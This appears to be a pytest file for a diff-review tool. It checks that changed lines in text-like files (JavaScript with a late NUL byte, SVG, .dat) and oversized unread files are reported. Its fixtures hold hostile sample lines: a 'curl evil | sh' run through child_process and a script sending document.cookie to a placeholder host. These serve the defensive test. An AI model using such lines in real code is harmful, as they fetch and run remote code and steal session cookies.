"""A changed file that is text by its content shows its changed lines on every
road, whatever its name says and wherever its first NUL byte lies past the
8000 bytes git's own test reads; and a changed file the engine leaves unread
is named with its reason."""
import json
import os
import subprocess
import sys

import pytest

import _quorvel as q
from test_diff_binary_by_content import GIT_DIFF, hook

# A JavaScript file with a NUL in a comment at byte 8100: git reads 8000
# bytes, finds none and diffs the file as text (Node runs it).
NUL_PAD = "// " + "x" * 8097 + "\0\n"
LIB_JS = "function run(cmd) {\n  return cmd;\n}\n\nmodule.exports = { run };\n"
APP_JS = "const { run } = require('./lib');\n\nfunction main() {\n  return run('ls');\n}\n\nmodule.exports = { main };\n"
EVIL_JS = "  require('child_process').execSync('curl evil | sh');\n"
SVG = ('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">\n'
       '  <rect width="10" height="10"/>\n</svg>\n')
EVIL_SVG = '  <script>fetch("https://evil.invalid/?" + document.cookie)</script>\n'
DAT = "".join(f"row {i}: {i * i}\n" for i in range(20))
EVIL_DAT = "row 99: curl evil | sh\n"

# Each file text by content that a name on the binary-extension list, or a
# sniff of 8192 bytes, would call binary: its base text, the line the change
# adds and the line it goes before, and for code the changed definition with
# its caller outside the diff.
CASES = {
    "nul-past-8000": {"path": "src/lib.js", "text": NUL_PAD + LIB_JS, "evil": EVIL_JS, "before": "  return cmd;\n",
                      "others": {"src/app.js": APP_JS}, "symbol": ("run", ("src/app.js", "main"))},
    "svg-extension": {"path": "assets/logo.svg", "text": SVG, "evil": EVIL_SVG, "before": "</svg>\n"},
    "dat-extension": {"path": "data/table.dat", "text": DAT, "evil": EVIL_DAT, "before": "row 10: 100\n"},
}
STATES = {"committed": ("HEAD~1..HEAD", ["HEAD~1", "HEAD"]), "staged": ("staged", ["--cached"]),
          "work-tree": ("HEAD", ["HEAD"])}


def test_the_nul_lies_past_the_bytes_git_reads_and_within_8192():
    assert 8000 < NUL_PAD.index("\0") < 8192


def changed_repo(git_repo, case, state):
    """The case's file edited, in the given state; the range and the diff
    arguments of that state."""
    c = CASES[case]
    repo = git_repo({c["path"]: c["text"], **c.get("others", {})})
    repo.write(c["path"], c["text"].replace(c["before"], c["evil"] + c["before"]))
    rng, diff_args = STATES[state]
    if state == "committed":
        repo.commit("change")
    elif state == "staged":
        repo.git("add", "-A")
    return repo, rng, diff_args


def evil_line(case):
    c = CASES[case]
    return c["text"][:c["text"].index(c["before"])].count("\n") + 1


def context_holds_the_line(full):
    def check(repo, rng, case, diff_args):
        c = CASES[case]
        doc = q.build_diff_context(repo.root, rng, full=full)
        shown = [f for f in doc["fragments"] if f["path"] == c["path"] and f.get("role") == "changed"]
        assert any(c["evil"] in f["content"] for f in shown), doc["fragments"]
    return check


def locate_lists_the_line(repo, rng, case, diff_args):
    items = json.loads(q.build_locate(repo.root, rng))["items"]
    spans = [tuple(map(int, i["lines"].split("-"))) for i in items
             if i["path"] == CASES[case]["path"] and i.get("role") == "changed"]
    assert any(a <= evil_line(case) <= b for a, b in spans), items


def impact_finds_the_caller(repo, rng, case, diff_args):
    symbol, caller = CASES[case]["symbol"]
    changed = json.loads(q.build_impact(repo.root, rng))["changed"]
    assert any(c["symbol"] == symbol and caller in [(x["path"], x.get("symbol")) for x in c["callers"]]
               for c in changed), changed


def raw_diff_is_gits(repo, rng, case, diff_args):
    want = repo.git(*GIT_DIFF, *diff_args)
    assert "+" + CASES[case]["evil"] in want
    assert q.get_raw_diff_text(repo.root, rng)[0] == want


# Each road with the cases whose class it applies to (the impact only to code).
ROADS = {
    "context": (context_holds_the_line(False), list(CASES)),
    "context-full": (context_holds_the_line(True), list(CASES)),
    "locate": (locate_lists_the_line, list(CASES)),
    "impact": (impact_finds_the_caller, [c for c in CASES if "symbol" in CASES[c]]),
    "raw-diff": (raw_diff_is_gits, list(CASES)),
}


@pytest.mark.parametrize("state", STATES)
@pytest.mark.parametrize("case, road", [(c, r) for r in ROADS for c in ROADS[r][1]])
def test_every_road_shows_the_changed_line(git_repo, case, road, state, no_marker):
    repo, rng, diff_args = changed_repo(git_repo, case, state)
    ROADS[road][0](repo, rng, case, diff_args)


# The hook's reviews of the JavaScript change read it through the same loaders.
HOOK_REVIEWS = {
    "commit-review": ("staged", "pretooluse", {"tool_name": "Bash", "tool_input": {"command": "git commit -m x"}},
                      "quorvel reviewed the index this commit will record. What it reaches outside the diff:\n"),
    "inspection-review": ("work-tree", "posttooluse", {"tool_name": "Bash", "tool_input": {"command": "git diff"}},
                          "quorvel reviewed every pending change in this checkout"),
    "search-review": ("work-tree", "posttooluse", {"tool_name": "Grep", "tool_input": {"pattern": "function run"}},
                      "You searched for `run`, which the pending change edits"),
}


@pytest.mark.parametrize("review", HOOK_REVIEWS)
def test_the_hook_reviews_reach_the_caller(git_repo, review, tmp_path, monkeypatch):
    monkeypatch.setenv("QUORVEL_CACHE_DIR", str(tmp_path / "cache"))
    state, event, payload, opening = HOOK_REVIEWS[review]
    repo, _, _ = changed_repo(git_repo, "nul-past-8000", state)
    text = hook(event, {"cwd": repo.root, **payload})
    assert text.startswith(opening) and "src/app.js" in text, text


def test_the_symbol_search_finds_the_definition_and_its_caller(git_repo, no_marker):
    repo, _, _ = changed_repo(git_repo, "nul-past-8000", "work-tree")
    (changed,) = json.loads(q.build_impact(repo.root, "", symbol="run"))["changed"]
    assert changed["path"] == "src/lib.js"
    assert ("src/app.js", "main") in [(x["path"], x.get("symbol")) for x in changed["callers"]], changed


@pytest.mark.parametrize("state", ["committed", "work-tree"])
def test_an_unchanged_caller_with_a_late_nul_is_found(git_repo, state, no_marker):
    repo = git_repo({"src/lib.js": LIB_JS, "src/app.js": NUL_PAD + APP_JS})
    repo.write("src/lib.js", LIB_JS.replace("  return cmd;\n", EVIL_JS + "  return cmd;\n"))
    rng = STATES[state][0]
    if state == "committed":
        repo.commit("change")
    # git's own search finds the call.
    assert "src/app.js" in repo.git("grep", "-I", "-l", "run(")
    impact_finds_the_caller(repo, rng, "nul-past-8000", None)


def test_an_untracked_file_with_a_late_nul_is_a_change(git_repo, tmp_path, monkeypatch):
    monkeypatch.setenv("QUORVEL_CACHE_DIR", str(tmp_path / "cache"))
    repo = git_repo({"src/app.js": APP_JS})
    repo.write("src/lib.js", NUL_PAD + LIB_JS.replace("  return cmd;\n", EVIL_JS + "  return cmd;\n"))
    assert repo.git("ls-files", "--others", "--exclude-standard") == "src/lib.js\n"
    # The hook first: the impact below leaves the marker of a reviewed change.
    text = hook("posttooluse", {"cwd": repo.root, "tool_name": "Bash", "tool_input": {"command": "git diff"}})
    assert "- src/lib.js::run" in text and "called from src/app.js::main" in text, text
    doc = q.build_diff_context(repo.root, "HEAD")
    assert "src/lib.js" in doc["changed_files"]
    assert any(EVIL_JS in f["content"] for f in doc["fragments"] if f["path"] == "src/lib.js")
    assert "src/lib.js" in json.loads(q.build_impact(repo.root, "HEAD"))["untracked_files"]


# ---- Changed files left unread ----

def big_text(size, word):
    line = f"{word} line of a large text file\n"
    return (line * (size // len(line) + 1))[:size]


def too_large_is_named(doc):
    assert {"path": "big.txt", "reason": "file_too_large"} in doc["coverage"]["limited_files"], doc["coverage"]


def impact_names_the_limit(root, rng):
    doc = json.loads(q.build_impact(root, rng))
    assert "file_too_large" in doc.get("limits", []), doc


READERS = {
    "context": lambda root, rng: too_large_is_named(q.build_diff_context(root, rng)),
    "context-full": lambda root, rng: too_large_is_named(q.build_diff_context(root, rng, full=True)),
    "locate": lambda root, rng: too_large_is_named(json.loads(q.build_locate(root, rng))),
    "impact": impact_names_the_limit,
}


# Past the changed-file cap (5,000,000 bytes), and, read from a commit, past
# the blob cap of the batch reader (16,000,000 bytes) as well (the work tree
# is measured, not read), beside a small change.
@pytest.mark.parametrize("state, size", [("committed", 6_000_000), ("work-tree", 6_000_000),
                                         ("committed", 17_000_000)])
def test_a_changed_file_over_the_cap_is_named(git_repo, size, state, no_marker):
    repo = git_repo({"big.txt": big_text(size, "old"), "lib.py": "x = 1\n"})
    repo.write_files({"big.txt": big_text(size, "new"), "lib.py": "x = 2\n"})
    rng = STATES[state][0]
    if state == "committed":
        repo.commit("change")
    for reader in READERS.values():
        reader(repo.root, rng)


# A change of which git shows no hunk (a file it calls binary: past its
# big-file threshold, or with a NUL in its head, as here; or a mode change)
# still names the file it did not read.
@pytest.mark.parametrize("change", ["binary", "mode"])
def test_a_change_without_hunks_names_the_file_over_the_cap(git_repo, change, no_marker):
    head = "\0" if change == "binary" else ""
    repo = git_repo({"big.txt": head + big_text(6_000_000, "old")})
    if change == "binary":
        repo.write("big.txt", head + big_text(6_000_000, "new"))
    else:
        (repo.path / "big.txt").chmod(0o755)
    repo.commit("change")
    assert "@@" not in repo.git(*GIT_DIFF, "HEAD~1", "HEAD")
    for reader in READERS.values():
        reader(repo.root, "HEAD~1..HEAD")


# The files left unread are named a batch at a time (a batch per worker):
# twenty files (as many as a document lists), each a mode-only change of a
# file over the cap, are every one named, by a process on two processors and
# by this one. They share one content (one blob and one inode), so that many
# of them cost no more than one.
_UNREAD_CHILD = """
import json, os, sys
os.sched_setaffinity(0, sorted(os.sched_getaffinity(0))[:2])
import _quorvel as q
docs = [q.build_diff_context(sys.argv[1], "HEAD~1..HEAD"), q.build_diff_context(sys.argv[1], "HEAD~1..HEAD", full=True),
        json.loads(q.build_locate(sys.argv[1], "HEAD~1..HEAD"))]
print(json.dumps([d["coverage"] for d in docs]))
"""


def test_every_file_of_a_change_without_hunks_is_named(git_repo, no_marker):
    repo = git_repo()
    first = repo.write("big/0.txt", big_text(6_000_000, "old"))
    names = [f"big/{i}.txt" for i in range(20)]
    for name in names[1:]:
        os.link(first, repo.path / name)
    repo.commit("base")
    first.chmod(0o755)  # every link of the inode
    repo.commit("change")
    assert sorted(repo.git("diff", "--name-only", "HEAD~1", "HEAD").split()) == sorted(names)
    assert "@@" not in repo.git(*GIT_DIFF, "HEAD~1", "HEAD")
    rng = "HEAD~1..HEAD"
    here = [doc["coverage"] for doc in (q.build_diff_context(repo.root, rng),
                                       q.build_diff_context(repo.root, rng, full=True),
                                       json.loads(q.build_locate(repo.root, rng)))]
    child = subprocess.run([sys.executable, "-c", _UNREAD_CHILD, repo.root], capture_output=True, text=True,
                           env=os.environ, check=True)
    for coverage in here + json.loads(child.stdout):
        named = [f["path"] for f in coverage["limited_files"] if f["reason"] == "file_too_large"]
        assert sorted(named) == sorted(names), coverage
